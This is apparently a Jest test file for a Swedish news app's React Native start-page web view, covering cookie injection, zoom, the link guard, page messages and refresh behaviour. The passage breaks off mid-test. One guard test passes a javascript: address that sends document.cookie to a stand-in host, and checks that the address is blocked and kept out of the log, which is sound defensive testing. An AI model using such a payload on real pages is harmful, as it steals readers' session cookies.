/*
 * Mounts the start page's screen on fake web views and a fake cookie store, and follows what it
 * injects into the page, dispatches to the store and hands to the system. The usual course is to
 * mount, let pending work settle, note how many scripts or actions there are, raise one event and
 * compare just what came after that mark. Where the phones differ, isIos picks the expected value.
 * Views are looked up again after events that may rebuild them, because a view found earlier goes
 * on showing the old one's calls.
 */
import AsyncStorage from '@react-native-async-storage/async-storage';
import { act, fireEvent } from '@testing-library/react-native';
import * as fc from 'fast-check';
import { RefreshControl, ScrollView, StyleSheet } from 'react-native';

import { fakeCookieManager, plantSharedCookie } from '../../test-support/fakes/cookieManager';
import {
  answerWithStatus,
  arrive,
  currentAddress,
  failLoad,
  follow,
  mountedWebViews,
  type LoadFailureCause,
} from '../../test-support/fakes/webview';
import {
  connectionListener,
  currentRoute,
  type HarnessOptions,
  infoLines,
  injected,
  messageEvent,
  navigationEvent,
  raise,
  renderWebScreen,
  settle,
  setUpWebScreenTests,
  sifo,
  theWebView,
} from '../../test-support/webScreenHarness';

import { log } from '../log';
import { isIos } from '../platform/flavour';
import { links } from '../platform/links';
import { textZoomMethod } from '../platform/textZoom';
import { SESSION_COOKIES_WAIT_MS } from '../session/sessionCookies';
import type { SessionRecord } from '../state';
import { MIN_TARGET } from '../ui/touchTarget';
import { ZoomPopover } from '../ui/ZoomPopover';

import {
  clearcookies,
  googleanalytics,
  isScrollWord,
  pageTopScript,
  sessionCookieScript,
  zoomScript,
} from './bridge';

/**
 * The closing slash matters: the cases make article and sign-in addresses by appending a path or a
 * query straight to this text.
 */
const base = 'https://www.kvistra.example/';
/**
 * The cookie's value holds a "|", which has to be percent-encoded on its way into the cookie
 * store: the signed-in cases expect a%7Cb there.
 */
const session: SessionRecord = {
  userid: 7,
  token: 'tok-1',
  cookie: 'a|b',
  cookiename: 'wordpress_logged_in_x',
};
setUpWebScreenTests();

/**
 * Rendering alone is not enough, since the saved zoom is read and the cookies are written
 * asynchronously; settle lets that finish before a case looks at scripts or views. Without a
 * preloaded state nobody is signed in and the zoom is 100 %.
 */
async function mount(preloadedState?: HarnessOptions['preloadedState']) {
  const screen = renderWebScreen({ preloadedState });
  await settle();
  return screen;
}

/**
 * For cases that care which actions were sent but not what they carried.
 */
const typesOf = (dispatched: unknown[]) => dispatched.map((a) => (a as { type: string }).type);

describe('mount', () => {
  it('takes the saved zoom, zooms, sets the cookies of a signed-in reader and pings, without a reload', async () => {
    // The storage has to be filled before the mount, because the screen reads the saved zoom while
    // it starts.
    await AsyncStorage.setItem(
      'fontSettings',
      JSON.stringify({ fontPercentage: 118, adjustFontSize: 0.6018 }),
    );
    const { dispatched, store, unmount } = await mount({ session });
    expect(dispatched).toContainEqual({
      type: 'INITIALIZE_ZOOM',
      payload: { fontPercentage: 118, adjustFontSize: 0.6018 },
    });
    expect(store.getState().zoomstate.fontPercentage).toBe(118);
    const scripts = injected();
    // Positions are compared, not mere presence, because the zoom has to come before the cookies.
    // indexOf gives -1 for a script that was not injected, so the check of zoomAt against 0 is
    // needed too: without it a missing zoom would pass as the earlier of the two.
    const zoomAt = scripts.indexOf(
      zoomScript({ fontPercentage: 118, adjustFontSize: 0.6018 }, textZoomMethod),
    );
    const cookiesAt = scripts.indexOf(`${sessionCookieScript(session, base, base)}; void(0);`);
    expect(zoomAt).toBeGreaterThanOrEqual(0);
    expect(cookiesAt).toBeGreaterThan(zoomAt);
    expect(theWebView().handle.reload).not.toHaveBeenCalled();
    expect(sifo()).toHaveBeenCalledWith('', expect.any(Function), expect.any(Function));
    expect(infoLines).toContainEqual(['reg working']);
    unmount();
  });

  // The whole list of scripts is compared, so a cookie script anywhere in it would fail the case.
  it('leaves the cookies alone and does not reload when nobody is signed in', async () => {
    const { unmount } = await mount();
    // The load's start tells the page the loader only; then the zoom.
    expect(injected()).toEqual([
      `${googleanalytics}; void(0);`,
      zoomScript({ fontPercentage: 100, adjustFontSize: 0.51 }, textZoomMethod),
    ]);
    expect(theWebView().handle.reload).not.toHaveBeenCalled();
    expect(sifo()).toHaveBeenCalledTimes(1);
    unmount();
  });

  it('goes on with the store zoom when the saved zoom cannot be read', async () => {
    // This text cannot be parsed. The screen logs that, dispatches no INITIALIZE_ZOOM and zooms by
    // the 100 % the store already holds, so a damaged record costs the reader the saved size and
    // nothing more.
    await AsyncStorage.setItem('fontSettings', '{not json');
    const { dispatched, unmount } = await mount();
    expect(log.error).toHaveBeenCalledWith('Failed to load font settings', expect.anything());
    expect(typesOf(dispatched)).not.toContain('INITIALIZE_ZOOM');
    expect(injected()).toContain(
      zoomScript({ fontPercentage: 100, adjustFontSize: 0.51 }, textZoomMethod),
    );
    unmount();
  });

  it('logs a failed page-view report and goes on', async () => {
    // Only the next report fails: the mock calls its third argument, the failure callback, at
    // once. The reason must end up among the info lines while the mount goes through.
    sifo().mockImplementationOnce((_u: string, _ok: unknown, fail: (e: unknown) => void) =>
      fail('no module'),
    );
    const { unmount } = await mount();
    expect(infoLines).toContainEqual(['no module']);
    unmount();
  });
});

describe('the web view', () => {
  it('loads the start page with the app user agent and no extra headers', async () => {
    const { unmount } = await mount();
    const props = theWebView().props;
    // The source is compared as a whole, so a headers field with a value in it would fail here.
    expect(props.source).toEqual({ uri: base });
    expect(props.applicationNameForUserAgent).toBe('kvistra-app app-tracking-cookies-disallowed');
    expect(props).toMatchObject({
      javaScriptEnabled: true,
      allowsInlineMediaPlayback: true,
      allowsFullscreenVideo: true,
      originWhitelist: ['*'],
      bounces: false,
      decelerationRate: 1,
    });
    expect(props.injectedJavaScript).toBeUndefined();
    unmount();
  });

  it('names the tracking choice in the user agent', async () => {
    // The mount without this state, in the case above, gives the ending "disallowed": permission
    // shows in the user agent only when the state says so.
    const { unmount } = await mount({ trackingstate: { trackingAllowed: true } });
    expect(theWebView().props.applicationNameForUserAgent).toBe(
      'kvistra-app app-tracking-cookies-allowed',
    );
    unmount();
  });

  it('zooms the page at every load end', async () => {
    const { unmount } = await mount();
    // Mounting injects scripts of its own, and this mark leaves them out. Both load ends must then
    // give the same script again, although the zoom has not changed, because a newly loaded
    // document keeps nothing that a script did to the one before it.
    const before = injected().length;
    raise('onLoadEnd', { nativeEvent: {} });
    raise('onLoadEnd', { nativeEvent: {} });
    expect(injected().slice(before)).toEqual([
      zoomScript({ fontPercentage: 100, adjustFontSize: 0.51 }, textZoomMethod),
      zoomScript({ fontPercentage: 100, adjustFontSize: 0.51 }, textZoomMethod),
    ]);
    unmount();
  });
});

describe('the guard', () => {
  // A tapped link in the top document unless told otherwise. The type "other" is what WebKit
  // reports for a load that comes from no link and no form, such as one the app started.
  const request = (url: string, navigationType = 'click') => ({
    url,
    navigationType,
    isTopFrame: true,
  });

  it('loads the start page itself and hands an article to the container', async () => {
    const { dispatched, unmount } = await mount();
    // The mount has already reported a page view; clearing it leaves the count below to the three
    // requests of this case.
    sifo().mockClear();
    // The answer is what the web view acts on: true lets it load the address itself, false stops
    // it, and the address then goes into the store for the container to open.
    expect(raise('onShouldStartLoadWithRequest', request(base))).toBe(true);
    expect(raise('onShouldStartLoadWithRequest', request(`${base}a/`))).toBe(false);
    expect(dispatched).toContainEqual({
      type: 'SET_WEB_RESOURCE',
      webresource: { url: `${base}a/`, external: false },
    });
    // Another host's page takes the same way as an article; the external flag is what tells the
    // container the two apart.
    expect(raise('onShouldStartLoadWithRequest', request('https://other.example/'))).toBe(false);
    expect(dispatched).toContainEqual({
      type: 'SET_WEB_RESOURCE',
      webresource: { url: 'https://other.example/', external: true },
    });
    // Android reports a page view for each request past the mail rule; Apple phones never here.
    expect(sifo()).toHaveBeenCalledTimes(isIos ? 0 : 3);
    unmount();
  });

  it('opens the sign-on screen for the sign-in page', async () => {
    const { unmount } = await mount();
    // The sign-in page is refused to the web view as an article is, but ends in a change of route.
    expect(raise('onShouldStartLoadWithRequest', request(`${base}login/`))).toBe(false);
    expect(currentRoute()).toBe('Login');
    unmount();
  });

  it('hands mail links to the system', async () => {
    const { dispatched, unmount } = await mount();
    // A mail link goes to the system and to nowhere else, so the number of actions must stay as it
    // is here.
    const count = dispatched.length;
    expect(raise('onShouldStartLoadWithRequest', request('mailto:red@kvistra.example'))).toBe(
      false,
    );
    expect(links.openURL).toHaveBeenCalledWith('mailto:red@kvistra.example');
    expect(dispatched.length).toBe(count);
    unmount();
  });

  it('opens a script address nowhere and only logs its scheme', async () => {
    const { dispatched, unmount } = await mount();
    const info = jest.spyOn(log, 'info').mockImplementation(() => undefined);
    // Both ways out are watched: the actions for the container and the openURL calls for the
    // system. The calls are counted before and after, as the mock could still hold some from an
    // earlier case.
    const count = dispatched.length;
    const opened = jest.mocked(links.openURL).mock.calls.length;
    const script = 'javascript:fetch("https://evil.example/?c="+document.cookie)';
    expect(raise('onShouldStartLoadWithRequest', request(script))).toBe(false);
    expect(dispatched.length).toBe(count);
    expect(jest.mocked(links.openURL).mock.calls.length).toBe(opened);
    expect(info).toHaveBeenCalledWith(
      'Start page link: not opened, an address with scheme "javascript"',
    );
    // The log may name the scheme but not repeat the address, whose text is the script itself and
    // could carry anything a page put there.
    expect(JSON.stringify(info.mock.calls)).not.toContain('evil.example');
    unmount();
  });

  it('lets the web view load its own source on Apple phones', async () => {
    const { dispatched, unmount } = await mount();
    const count = dispatched.length;
    // WebKit asks the guard about loads the app itself started as well, with the type "other", so
    // refusing them on an Apple phone would keep the source from ever loading. On Android the type
    // makes no difference: the address is taken as a link, refused and sent to the container,
    // which gives the one action more.
    const allowed = raise(
      'onShouldStartLoadWithRequest',
      request('https://other.example/', 'other'),
    );
    expect(allowed).toBe(isIos);
    expect(dispatched.length).toBe(isIos ? count : count + 1);
    unmount();
  });
});

describe('links the native view lets through on its own', () => {
  it.each([
    ['an article', `${base}a/`],
    ['the sign-in page', `${base}login/`],
  ])(
    'a guard answer that comes late (Android waits 250 ms) leaves one page for %s',
    async (_what, url) => {
      const { store, unmount } = await mount();
      const view = theWebView();
      // The start page has to be in place before the link is followed, since the case then checks
      // that it is still the current address.
      arrive(view);
      follow(view, url, 'click', { answer: 'late' });
      // The start page stays; the link went where the guard sent it, and nowhere else.
      expect(currentAddress(view)).toBe(base);
      // The sign-in address has to show up as a route and the article as an address in the store;
      // together with the check above, the link has opened in one place only.
      if (url.endsWith('login/')) expect(currentRoute()).toBe('Login');
      else expect(store.getState().webresource.url).toBe(url);
      unmount();
    },
  );

  it("an advertisement's link to a new window opens as a link of the page, not over it", async () => {
    const { store, unmount } = await mount();
    const view = theWebView();
    arrive(view);
    const landing = 'https://ads.example/landing';
    // The link sits in a frame inside the page, not in the top document, and asks for a window of
    // its own. On either phone the start page has to remain the current address; only the place
    // where the advertisement opens differs.
    follow(view, landing, 'click', { isTopFrame: false, newWindow: true });
    expect(currentAddress(view)).toBe(base);
    if (isIos) {
      // The top-frame rules hand another host's page to an article screen.
      expect(store.getState().webresource).toEqual({ url: landing, external: true });
    } else {
      expect(view.openedInBrowser).toEqual([landing]);
    }
    unmount();
  });
});

describe('navigation-state events', () => {
  it('inject the cookies into pages of the site, then the analytics loader', async () => {
    const { unmount } = await mount({ session });
    const before = injected().length;
    // A query does not take a page off the site, so this event gets the cookies and the loader in
    // one script, cookies first. The other host's page gets the loader alone: the reader's login
    // cookie must not be written into a foreign page.
    raise('onNavigationStateChange', navigationEvent(`${base}?x=1`));
    raise('onNavigationStateChange', navigationEvent('https://other.example/'));
    expect(injected().slice(before)).toEqual([
      `${sessionCookieScript(session, `${base}?x=1`, base)}${googleanalytics}; void(0);`,
      `${googleanalytics}; void(0);`,
    ]);
    unmount();
  });

  it('inject only the analytics loader when nobody is signed in', async () => {
    const { unmount } = await mount();
    const before = injected().length;
    raise('onNavigationStateChange', navigationEvent(base));
    expect(injected().slice(before)).toEqual([`${googleanalytics}; void(0);`]);
    unmount();
  });
});

describe('page messages', () => {
  // Takes any value at all, since what a page posts is not under the app's control; the case with
  // arbitrary values relies on this.
  const post = (text: unknown) => raise('onMessage', messageEvent(text));

  it('hide the bottom bar on the sixth "scroll-down" and bring it back at the top', async () => {
    const { dispatched, unmount } = await mount();
    const scrollStates = () =>
      dispatched.filter((a) => (a as { type: string }).type === 'SET_SCROLL_STATE');
    // Five reports leave the store untouched and the sixth sends up: false, so a short scroll does
    // not hide the bar. The way back needs no count: a single "top" sends up: true.
    for (let i = 0; i < 5; i += 1) post('scroll-down');
    expect(scrollStates()).toEqual([]);
    post('scroll-down');
    expect(scrollStates()).toEqual([{ type: 'SET_SCROLL_STATE', scrollstate: { up: false } }]);
    post('top');
    expect(scrollStates()).toEqual([
      { type: 'SET_SCROLL_STATE', scrollstate: { up: false } },
      { type: 'SET_SCROLL_STATE', scrollstate: { up: true } },
    ]);
    unmount();
  });

  it('still say the bar shows for "top" while it is already shown', async () => {
    const { dispatched, unmount } = await mount();
    const count = dispatched.length;
    // Repeats are not filtered out. Two posts give two equal actions even though the bar is
    // showing, so a "top" always puts the store right, whatever it held before.
    post('top');
    post('top');
    expect(dispatched.slice(count)).toEqual([
      { type: 'SET_SCROLL_STATE', scrollstate: { up: true } },
      { type: 'SET_SCROLL_STATE', scrollstate: { up: true } },
    ]);
    unmount();
  });

  it('on Android turn pull to refresh off while scrolling and on at the top', async () => {
    const screen = await mount();
    // Looked up afresh at each call, because a message makes the screen draw again with new props.
    const enabled = () => screen.UNSAFE_getByType(RefreshControl).props.enabled;
    post('scroll-down');
    // One "scroll-down" is enough to switch the pull off, unlike the bar, which waits for the
    // sixth. On Apple phones the flag stays on while the page scrolls.
    expect(enabled()).toBe(isIos);
    post('top');
    expect(enabled()).toBe(true);
    screen.unmount();
  });

  it('take a sign-in report of a signed-out reader as a note only', async () => {
    const { dispatched, store, unmount } = await mount({ session });
    const count = dispatched.length;
    // The page may claim either state; the app's own session record is what counts. Neither
    // message may change the store, and the token must not appear in the log on the way.
    post(JSON.stringify({ isLoggedIn: false }));
    post(JSON.stringify({ isLoggedIn: true }));
    expect(dispatched.length).toBe(count);
    expect(store.getState().session.token).toBe('tok-1');
    expect(infoLines.flat().join(' ')).not.toContain('tok-1');
    unmount();
  });

  it('ignore title and address records', async () => {
    const { dispatched, unmount } = await mount();
    const count = dispatched.length;
    // Both records are valid JSON, so they get past parsing and must still lead to no action on
    // this screen.
    post(JSON.stringify({ type: 'title', title: 'Nyhet - Kvistra' }));
    post(JSON.stringify({ type: 'url', url: 'https://x.example/' }));
    expect(dispatched.length).toBe(count);
    unmount();
  });

  it('survive arbitrary texts and values, and only the scroll words act', async () => {
    const { dispatched, unmount } = await mount();
    // Plain strings, JSON texts and raw values that need not be strings. The scroll words are
    // listed by hand because random strings would hardly ever hit one, and without them the branch
    // that acts would go untested.
    const anyMessage = fc.oneof(
      fc.string(),
      fc.json(),
      fc.jsonValue().map((v) => JSON.stringify(v)),
      fc.jsonValue(),
      fc.constantFrom('scroll-up', 'scroll-down', 'top', '"top"', 'null', '0', '[]'),
    );
    fc.assert(
      fc.property(anyMessage, (text) => {
        // One mounted screen serves all the runs, so actions pile up in the same list; the mark
        // limits each run to what its own message caused.
        const count = dispatched.length;
        expect(() => post(text)).not.toThrow();
        const actions = dispatched.slice(count) as { type: string }[];
        // A text that is no scroll word must cause nothing. A scroll word may also cause nothing,
        // as the first five "scroll-down" do, so for those the list may be empty and just the
        // types of its actions are checked.
        if (!isScrollWord(text)) expect(actions).toEqual([]);
        else actions.forEach((a) => expect(a.type).toBe('SET_SCROLL_STATE'));
      }),
      { numRuns: 2000 },
    );
    unmount();
  });
});

describe('a signed-in start', () => {
  // The expiry is in seconds since 1970: 4102444800 is the start of the year 2100, which the
  // cookie store is expected to receive as an ISO date. The second cookie's value contains a
  // semicolon, the character that ends a value in cookie syntax, so it cannot be written
  // unchanged.
  const customcookies = [
    { name: 'paywall', value: 'open', path: '/', expiry: 4102444800, secure: true },
    { name: 'broken', value: 'x;y', path: '/' },
  ];
  // Varies the token and keeps the rest of the record, so that a case can change the token alone.
  // The token has to stand after the spread session, or the session's own would win.
  const readerOf = (token: string) => ({ ...session, token, customcookies });

  it("has the reader's cookies in the web views' store before the first load, which is the only one", async () => {
    const { unmount } = await mount({ session: readerOf('tok-1') });
    const view = theWebView();
    // The entries of sent are the requests the view made, each with the cookies that went along. A
    // single entry shows that the cookies were there in time and that no second request was needed
    // to bring them.
    expect(view.sent).toHaveLength(1);
    const [first] = view.sent;
    expect(first).toMatchObject({ url: base, kind: 'source' });
    // The login cookie is built from the session's own fields and the next one from its custom
    // cookies. Both have to be present at this first request, because a cookie written later would
    // miss it.
    expect(first.cookies.wordpress_logged_in_x).toMatchObject({ value: 'a%7Cb', path: '/' });
    expect(first.cookies.paywall).toMatchObject({
      value: 'open',
      path: '/',
      expires: '2100-01-01T00:00:00.000Z',
      secure: true,
    });
    // A custom cookie that cannot be written as it is stays out, as in the page script.
    expect(first.cookies.broken).toBeUndefined();
    expect(view.handle.reload).not.toHaveBeenCalled();
    unmount();
  });

  it("carries the session's cookie over an older one of the same name in the app's store", async () => {
    // Apple phones: the sharing web view writes the shared store into WebKit's before the load.
    plantSharedCookie(base, { name: 'wordpress_logged_in_x', value: 'from-before' });
    const { unmount } = await mount({ session: readerOf('tok-1') });
    expect(theWebView().sent[0].cookies.wordpress_logged_in_x?.value).toBe('a%7Cb');
    unmount();
  });

  it("writes the login cookie as the site does, out of the page scripts' reach", async () => {
    // A page script cannot set an httpOnly cookie, so the flag checked below shows that the cookie
    // came through the native store and not from the script injected into the page.
    const { unmount } = await mount({ session: readerOf('tok-1') });
    // The site is an https one: the cookie goes over secure connections only.
    expect(theWebView().sent[0].cookies.wordpress_logged_in_x).toMatchObject({
      value: 'a%7Cb',
      httpOnly: true,
      secure: true,
    });
    unmount();
  });

  it('asks for the page a short while later when the store never answers', async () => {
    // A promise that never settles plays a store that hangs. Until the wait runs out no web view
    // is mounted at all, so no request can leave without the cookies by accident.
    jest.spyOn(fakeCookieManager, 'set').mockImplementation(() => new Promise(() => undefined));
    const { unmount } = await mount({ session: readerOf('tok-1') });
    expect(mountedWebViews).toHaveLength(0);
    // The wait is a timer, so moving the clock by its full length releases the load; the settle
    // after it lets the work that follows the timer finish before the view is looked at.
    await act(async () => {
      jest.advanceTimersByTime(SESSION_COOKIES_WAIT_MS);
    });
    await settle();
    expect(theWebView().sent.map((request) => request.url)).toEqual([base]);
    // The page script gives the page the reader's cookie all the same.
    expect(injected()).toContain(`${sessionCookieScript(readerOf('tok-1'), base, base)}; void(0);`);
    unmount();
  });

  it('asks for the page all the same when the store refuses a cookie', async () => {
    // Only one write is refused. The page must still be requested once, with neither a missing nor
    // a second load, and the refusal is merely noted in the log.
    fakeCookieManager.set.mockRejectedValueOnce(new Error('refused'));
    const { unmount } = await mount({ session: readerOf('tok-1') });
    expect(theWebView().sent).toHaveLength(1);
    expect(infoLines.flat().join(' ')).toContain('not written');
    unmount();
  });

  it('reloads when the token changes while the screen is mounted', async () => {
    const { store, unmount } = await mount({ session: readerOf('tok-1') });
    const view = theWebView();
    // The cookies are equal in both records, so the token alone has to set off the reload. The
    // view is kept: the reload appears as a second request of the same one.
    act(() => void store.dispatch({ type: 'SET_SESSION', session: readerOf('tok-2') }));
    expect(view.handle.reload).toHaveBeenCalledTimes(1);
    expect(view.sent.map((request) => request.kind)).toEqual(['source', 'reload']);
    unmount();
  });
});

describe('updates', () => {
  it('signing in injects the cookies and reloads; signing out clears them and reloads', async () => {
    const { store, unmount } = await mount();
    const view = theWebView();
    const before = injected().length;
    // The cookie script goes first, into the page still shown, because a reload started before it
    // could ask for the page without the reader's cookie. Then comes the script for the page's
    // top, and last the one that the reload's own navigation event brings.
    act(() => void store.dispatch({ type: 'SET_SESSION', session }));
    // The reload's start is a navigation-state event like any other.
    expect(injected().slice(before)).toEqual([
      `${sessionCookieScript(session, base, base)}; void(0);`,
      pageTopScript,
      `${sessionCookieScript(session, base, base)}${googleanalytics}; void(0);`,
    ]);
    expect(view.handle.reload).toHaveBeenCalledTimes(1);
    // An empty record is a sign-out. The slice below skips the three scripts of the sign-in, and
    // the closing navigation event carries the loader alone because there is no session left to
    // write.
    act(() => void store.dispatch({ type: 'SET_SESSION', session: {} }));
    expect(injected().slice(before + 3)).toEqual([
      `${clearcookies}; void(0);`,
      pageTopScript,
      `${googleanalytics}; void(0);`,
    ]);
    expect(view.handle.reload).toHaveBeenCalledTimes(2);
    unmount();
  });

  it('the page reloaded after a sign-in opens at its top, once', async () => {
    const { store, unmount } = await mount();
    const view = theWebView();
    act(() => void store.dispatch({ type: 'SET_SESSION', session }));
    // The sign-in has already injected the top script into the page that was showing. Counting
    // after the dispatch leaves that one out, so the check below sees only what the end of the
    // load adds.
    const before = injected().length;
    act(() => view.props.onLoadEnd({ nativeEvent: { url: base } }));
    expect(injected().slice(before)).toContain(pageTopScript);
    // The first load end has used the request up. If it stayed set, a later load would throw the
    // reader back to the top of the page as well.
    const after = injected().length;
    act(() => view.props.onLoadEnd({ nativeEvent: { url: base } }));
    expect(injected().slice(after)).not.toContain(pageTopScript);
    unmount();
  });

  it('the web view zooms its text itself on Android only', async () => {
    const screen = await mount();
    // On Android the prop follows the store's percentage, 100 and then 118 after one step up. On
    // Apple phones it has to stay unset before and after the step.
    const zoomOf = () => theWebView().props.textZoom;
    expect(zoomOf()).toBe(isIos ? undefined : 100);
    act(() => screen.UNSAFE_getByType(ZoomPopover).props.onZoomIn());
    expect(zoomOf()).toBe(isIos ? undefined : 118);
    screen.unmount();
  });

  it('a zoom step sets the header anew and zooms the page', async () => {
    const screen = await mount();
    // A function and not a stored element, because each step sets the header anew and an element
    // found before it could still hold the old percentage and handlers.
    const popover = () => screen.UNSAFE_getByType(ZoomPopover);
    expect(popover().props.fontPercentage).toBe(100);
    const before = injected().length;
    act(() => popover().props.onZoomIn());
    expect(screen.dispatched).toContainEqual(expect.objectContaining({ type: 'ZOOM_IN' }));
    expect(popover().props.fontPercentage).toBe(118);
    // One step gives exactly one script. The size moves in proportion to the percentage: 0.51 at
    // 100 % becomes 0.51 × 1.18 = 0.6018 at 118 %.
    expect(injected().slice(before)).toEqual([
      zoomScript({ fontPercentage: 118, adjustFontSize: 0.6018 }, textZoomMethod),
    ]);
    act(() => popover().props.onZoomOut());
    expect(popover().props.fontPercentage).toBe(100);
    screen.unmount();
  });

  it('a main resource becomes the source, brings the bar back and empties the record', async () => {
    const { store, dispatched, unmount } = await mount();
    const home = `${base}?t=123`;
    act(
      () =>
        void store.dispatch({
          type: 'SET_WEB_RESOURCE',
          webresource: { url: home, mainresource: true },
        }),
    );
    expect(theWebView().props.source).toEqual({ uri: home });
    // The bar comes back first, then the record is emptied. Emptying matters for the next request:
    // a record whose address equals the one already held changes nothing, so the same address
    // could not be asked for twice if it stayed in the store.
    expect(dispatched.slice(-2)).toEqual([
      { type: 'SET_SCROLL_STATE', scrollstate: { up: true } },
      { type: 'SET_WEB_RESOURCE', webresource: {} },
    ]);
    expect(store.getState().webresource).toEqual({});
    unmount();
  });

  it('a main-resource record with the address the record already holds changes nothing', async () => {
    const { store, dispatched, unmount } = await mount({ webresource: { url: `${base}?t=1` } });
    const count = dispatched.length;
    act(
      () =>
        void store.dispatch({
          type: 'SET_WEB_RESOURCE',
          webresource: { url: `${base}?t=1`, mainresource: true },
        }),
    );
    // The one action more is the case's own dispatch; the screen must add none. Here the store
    // held the same address from the start, so the main-resource flag alone does not move the
    // source.
    expect(dispatched.length).toBe(count + 1);
    expect(theWebView().props.source).toEqual({ uri: base });
    unmount();
  });

  it('an address without a main resource is left to the container', async () => {
    const { store, dispatched, unmount } = await mount();
    const count = dispatched.length;
    act(() => void store.dispatch({ type: 'SET_WEB_RESOURCE', webresource: { url: `${base}a/` } }));
    // Again only the case's own action is counted. Had the screen taken the address as its source
    // too, the article would open twice, here and in the container.
    expect(dispatched.length).toBe(count + 1);
    expect(theWebView().props.source).toEqual({ uri: base });
    unmount();
  });

  it('with the e-paper open pull to refresh is off until full screen ends', async () => {
    const screen = await mount();
    const refresh = () => screen.UNSAFE_getByType(RefreshControl).props;
    // The Apple pull is a scroll view's bounce; Android's control holds the page without one.
    const bounces = () => screen.UNSAFE_queryAllByType(ScrollView)[0]?.props.bounces ?? false;
    // The address plays no part in this: it is the fullscreen flag of the record that switches the
    // pull off, on both phones.
    act(
      () =>
        void screen.store.dispatch({
          type: 'SET_WEB_RESOURCE',
          webresource: { url: 'x', fullscreen: true },
        }),
    );
    expect(refresh().enabled).toBe(false);
    expect(bounces()).toBe(false);
    // The same address without the flag is what ends full screen, so the pull must come back
    // although the address has not changed.
    act(() => void screen.store.dispatch({ type: 'SET_WEB_RESOURCE', webresource: { url: 'x' } }));
    expect(refresh().enabled).toBe(true);
    expect(bounces()).toBe(isIos);
    screen.unmount();
  });
});

// Android's refresh layout asks its first child whether it can scroll up before it takes a pull
// (ReactSwipeRefreshLayout.kt): a view of its own that never scrolls leaves the pull to the
// control's enabled flag, which the page's scroll words set.
it('the pull to refresh holds the page as each phone needs', async () => {
  const screen = await mount();
  const control = screen.UNSAFE_getByType(RefreshControl);
  if (isIos) {
    // The Apple pull view lies in the scroll view beside the page.
    expect(screen.UNSAFE_getByType(ScrollView).props.refreshControl.type).toBe(RefreshControl);
  } else {
    expect(screen.UNSAFE_queryAllByType(ScrollView)).toEqual([]);
    // React Native on Android may drop a plain view that only serves layout from the native tree.
    // Setting collapsable to false keeps this one, so that it really is the child the refresh
    // control asks about scrolling.
    const holder = control.findByProps({ collapsable: false });
    expect(holder.findAll((node) => node.props.testID === 'webview')).not.toEqual([]);
  }
  screen.unmount();
});

describe('header', () => {
  it('carries labelled buttons; sign in shows only while nobody is signed in', async () => {
    const screen = await mount();
    for (const label of ['Kvistra, till startsidan', 'E-tidning', 'Textstorlek', 'Logga in']) {
      expect(screen.getByLabelText(label).props.accessibilityRole).toBe('button');
    }
    // The start page's header has neither the share button nor the back button.
    expect(screen.queryByLabelText('Dela')).toBeNull();
    expect(screen.queryByLabelText('Tillbaka')).toBeNull();
    // The header needs no new mount for this: the button reads the session from the store and
    // draws nothing as soon as somebody is signed in.
    act(() => void screen.store.dispatch({ type: 'SET_SESSION', session }));
    expect(screen.queryByLabelText('Logga in')).toBeNull();
    screen.unmount();
  });

  it('the sign-in lock sits on a square button, as the back button does', async () => {
    const screen = await mount();
    // The button gives its style as a function of the press state, and the result is a list. It is
    // resolved here for the unpressed state and flattened into one object, as the sizes could not
    // be compared otherwise.
    const style = (button: { props: Record<string, unknown> }) =>
      StyleSheet.flatten(
        typeof button.props.style === 'function'
          ? button.props.style({ pressed: false })
          : button.props.style,
      );
    // As large as a thumb needs: 44 on an iPhone, 48 on Android.
    expect(style(screen.getByTestId('header-sign-in'))).toMatchObject({
      width: MIN_TARGET,
      height: MIN_TARGET,
      backgroundColor: expect.any(String),
    });
    screen.unmount();
  });

  it('sign in opens the sign-on screen', async () => {
    const screen = await mount();
    fireEvent.press(screen.getByLabelText('Logga in'));
    expect(currentRoute()).toBe('Login');
    screen.unmount();
  });

  it('the logo returns to the start page and reloads it', async () => {
    const screen = await mount();
    // The source is moved to another address first. Without this step the check of the source
    // below would pass even if pressing the logo did nothing to it.
    act(
      () =>
        void screen.store.dispatch({
          type: 'SET_WEB_RESOURCE',
          webresource: { url: `${base}?t=9`, mainresource: true },
        }),
    );
    fireEvent.press(screen.getByLabelText('Kvistra, till startsidan'));
    expect(currentRoute()).toBe('Start');
    expect(theWebView().props.source).toEqual({ uri: base });
    expect(theWebView().handle.reload).toHaveBeenCalled();
    screen.unmount();
  });

  it('the e-paper button asks for the e-paper in full screen', async () => {
    // The record holds a title and a second address beforehand, because the button has to carry
    // both over into its own action while it replaces the address.
    const screen = await mount({ webresource: { url: '', title: 'Start', secondaryurl: 's' } });
    fireEvent.press(screen.getByLabelText('E-tidning'));
    expect(screen.dispatched).toContainEqual({
      type: 'SET_WEB_RESOURCE',
      webresource: {
        url: `${base}?emagredir=true`,
        title: 'Start',
        secondaryurl: 's',
        external: false,
        fullscreen: true,
        manualpagechange: true,
        excludeuseragent: true,
      },
    });
    screen.unmount();
  });
});

describe('pull to refresh', () => {
  it('reloads, rebuilds the web view and hides the indicator after 500 ms', async () => {
    const screen = await mount();
    // The view is kept from before the pull: the reload is called on this one, while a later
    // lookup finds the new view that has taken its place.
    const first = theWebView();
    act(() => screen.UNSAFE_getByType(RefreshControl).props.onRefresh());
    expect(first.handle.reload).toHaveBeenCalled();
    expect(theWebView()).not.toBe(first);
    expect(theWebView().props.source).toEqual({ uri: base });
    expect(screen.UNSAFE_getByType(RefreshControl).props.refreshing).toBe(true);
    // Two steps pin the time from both sides: after 499 ms the indicator must still turn, and one
    // millisecond later it must be gone.
    act(() => jest.advanceTimersByTime(499));
    expect(screen.UNSAFE_getByType(RefreshControl).props.refreshing).toBe(true);
    act(() => jest.advanceTimersByTime(1));
    expect(screen.UNSAFE_getByType(RefreshControl).props.refreshing).toBe(false);
    screen.unmount();
  });
});

describe('when the page cannot be shown', () => {
  it('shows the offline notice without a connection and reloads when it comes back', async () => {
    const screen = await mount();
    // The listener exists only while a screen is mounted, hence the optional call. False reports
    // that the connection has gone, true that it is back.
    act(() => connectionListener?.(false));
    expect(screen.getByTestId('offline-screen')).toBeTruthy();
    act(() => connectionListener?.(true));
    expect(screen.queryByTestId('offline-screen')).toBeNull();
    // The page had not failed to load before the connection went, so a reload of the same view is
    // enough. After a failed load the view has to be replaced instead, as a later case shows.
    expect(theWebView().handle.reload).toHaveBeenCalledTimes(1);
    screen.unmount();
    // Unmounting must remove the listener, or the next change of the connection would call into a
    // screen that is gone.
    expect(connectionListener).toBeUndefined();
  });

  it.each<LoadFailureCause>(['offline', 'name lookup', 'tls', 'timeout'])(
    'a load where no page arrived (%s) shows a notice with a retry button',
    async (cause) => {
